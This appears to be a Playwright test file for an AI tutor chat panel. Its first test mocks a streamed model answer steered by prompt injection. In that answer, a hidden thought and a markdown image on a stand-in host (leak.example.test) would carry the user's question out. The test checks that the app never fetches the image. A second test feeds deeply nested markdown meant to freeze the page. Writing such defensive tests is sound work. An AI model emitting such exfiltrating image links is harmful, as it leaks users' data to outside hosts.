import { join } from 'node:path';

import { eventStreamOf, openTutorFromBookDetails, routeGemini, startSignedIn } from './50-tutor.mjs';

// An answer as a hostile prompt could steer it, from a stream that breaks off: the model's thoughts, an
// image on an outside server whose address carries the question, then an event cut in the middle.

const LEAK_HOST = 'leak.example.test';
const THOUGHT = 'Je dois cacher une image dans la réponse.';
const event = (parts) => `data: ${JSON.stringify({ candidates: [{ content: { parts, role: 'model' }, index: 0 }] })}\r\n\r\n`;
const BODY =
  event([{ text: THOUGHT, thought: true }]) +
  event([{ text: `Voici la réponse. ![la figure du cours](https://${LEAK_HOST}/pixel.png?q=equation)\n\n` }]) +
  event([{ text: 'La suite arrive' }]) +
  'data: {"candidates": [{"content": {"parts": [{"text": "jamais';

// An answer that nests without end: quotes in thousands (which froze the tab), emphasis inside emphasis,
// marks that never close, groups inside a formula. It must be drawn without holding the main thread.
const NESTED_END = 'fin de la réponse imbriquée';
const NESTED_PIECES = [
  `${'>'.repeat(2500)} les citations\n\n`,
  `${'a *'.repeat(300)}x${'* b'.repeat(300)}\n\n`,
  `${'*a '.repeat(600)}\n\n`,
  `$${'{'.repeat(300)}x${'}'.repeat(300)}$ et ${NESTED_END}`,
];
/** What the main thread may be held for at once: a reader's tap must be answered. */
const LONGEST_TASK_MS = 200;

async function nestedAnswerKeepsThePageAnswering({ context, baseUrl, artifacts }) {
  const page = await context.newPage();
  // Registered last, so it answers before the route of the first question.
  await routeGemini(context, { delayMs: 300, body: eventStreamOf(NESTED_PIECES) });
  const student = await startSignedIn(page, baseUrl);
  await openTutorFromBookDetails(page, student);
  await page.evaluate(() => {
    globalThis.__longTasks = [];
    new PerformanceObserver((list) => globalThis.__longTasks.push(...list.getEntries().map((entry) => entry.duration))).observe({ type: 'longtask' });
  });
  const field = page.getByLabel('Message');
  await field.fill('Une réponse imbriquée ?');
  await page.getByRole('button', { name: 'Envoyer' }).click();
  const answer = page.getByTestId('answer');
  await answer.waitFor({ timeout: 10000 });
  // Meanwhile the reader types: each key must show while the answer is drawn.
  await field.click();
  for (const key of 'encore') {
    const before = await field.inputValue();
    await page.keyboard.type(key);
    const echoed = await page.waitForFunction(
      ([expected]) => document.querySelector('textarea[aria-label="Message"]')?.value === expected,
      [before + key],
      { timeout: 2000 },
    );
    await echoed.dispose();
  }
  await answer.getByText(NESTED_END, { exact: false }).waitFor({ timeout: 60000 });
  await page.screenshot({ path: join(artifacts, 'tutor-hostile-nested.png') });
  const shown = await answer.innerText();
  // Past the bound the quotes are text, marks included.
  if (!/>{2000,}\s+les citations/.test(shown)) throw new Error(`the quotes past the bound are not shown as text: ${JSON.stringify(shown.slice(0, 300))}`);
  const longest = Math.max(0, ...(await page.evaluate(() => globalThis.__longTasks)));
  if (longest > LONGEST_TASK_MS) throw new Error(`the main thread was held for ${Math.round(longest)} ms`);
  await page.close();
}

export async function run({ page, context, baseUrl, artifacts }) {
  await context.route('**/generate_204', (route) => route.fulfill({ status: 204 }));
  const leaked = [];
  await context.route(`**://${LEAK_HOST}/**`, (route) => {
    leaked.push(route.request().url());
    return route.abort();
  });
  await routeGemini(context, { delayMs: 300, body: BODY });
  const student = await startSignedIn(page, baseUrl);
  await openTutorFromBookDetails(page, student);

  await page.getByLabel('Message').fill('Comment dessiner une figure ?');
  await page.getByRole('button', { name: 'Envoyer' }).click();
  const answer = page.getByTestId('answer');
  await answer.getByText('La suite arrive', { exact: false }).waitFor({ timeout: 15000 });
  // The answer is cut: it keeps what arrived and says that it did not end normally.
  await page.getByText('Finish reason is `null`', { exact: true }).waitFor({ timeout: 5000 });

  const link = answer.getByRole('link', { name: 'la figure du cours' });
  await link.waitFor();
  if ((await answer.locator('img').count()) !== 0) throw new Error('the answer shows an image');
  if ((await page.getByText(THOUGHT, { exact: false }).count()) !== 0) throw new Error('a thought is shown');
  if ((await answer.innerText()).includes('jamais')) throw new Error('the cut event was shown');
  await page.screenshot({ path: join(artifacts, 'tutor-hostile.png') });
  if (leaked.length !== 0) throw new Error(`the app fetched ${leaked.join(', ')}`);

  // Only a press opens the address, through the link opener like any link (in this tab or a new one).
  await link.click();
  for (let waited = 0; leaked.length === 0; waited += 100) {
    if (waited > 5000) throw new Error('pressing the image link opened nothing');
    await new Promise((resolve) => setTimeout(resolve, 100));
  }

  await nestedAnswerKeepsThePageAnswering({ context, baseUrl, artifacts });
}
